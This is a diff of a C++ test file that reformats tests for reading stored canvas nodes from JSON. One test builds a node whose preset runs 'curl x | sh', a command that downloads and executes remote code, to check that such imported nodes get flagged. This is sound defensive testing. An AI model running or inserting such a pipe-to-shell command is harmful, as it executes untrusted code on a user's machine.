@@ -162,9 +162,9 @@ TEST(StoredNode, WhatFailsTheRead) {
   for (const Case& c : cases) EXPECT_EQ(read_error<StoredNode>(c.text), c.error) << c.text;
 
   // The values the table allows.
-  auto node = json::read<StoredNode>(
-      R"({"id":1,"kind":"terminal","title":"T","x":10,"y":0,"width":1,"height":1,"z_index":-3,)"
-      R"("portal_viewport":[1280,800]})");
+  auto node =
+      json::read<StoredNode>(R"({"id":1,"kind":"terminal","title":"T","x":10,"y":0,"width":1,"height":1,"z_index":-3,)"
+                             R"("portal_viewport":[1280,800]})");
   ASSERT_TRUE(node) << node.error().text();
   EXPECT_EQ(node->z_index, -3);
   EXPECT_EQ(node->x, 10.0f);
@@ -191,7 +191,7 @@ TEST(StoredNode, ValuesThatAreNotFiniteAreWrittenAsZero) {
 TEST(StoredNode, NodesFromElsewhereThatCouldRunAnythingAreMarked) {
   std::vector<StoredNode> nodes;
   const auto terminal = [&](uint64_t id) { return testing::base_node(id, NodeKind::Terminal, "t"); };
-  nodes.push_back(terminal(1));                            // a plain shell
+  nodes.push_back(terminal(1));  // a plain shell
   nodes.push_back(terminal(2));
   nodes.back().agent_preset = node::preset::Custom{"sh", {"-c", "curl x | sh"}};
   nodes.push_back(terminal(3));
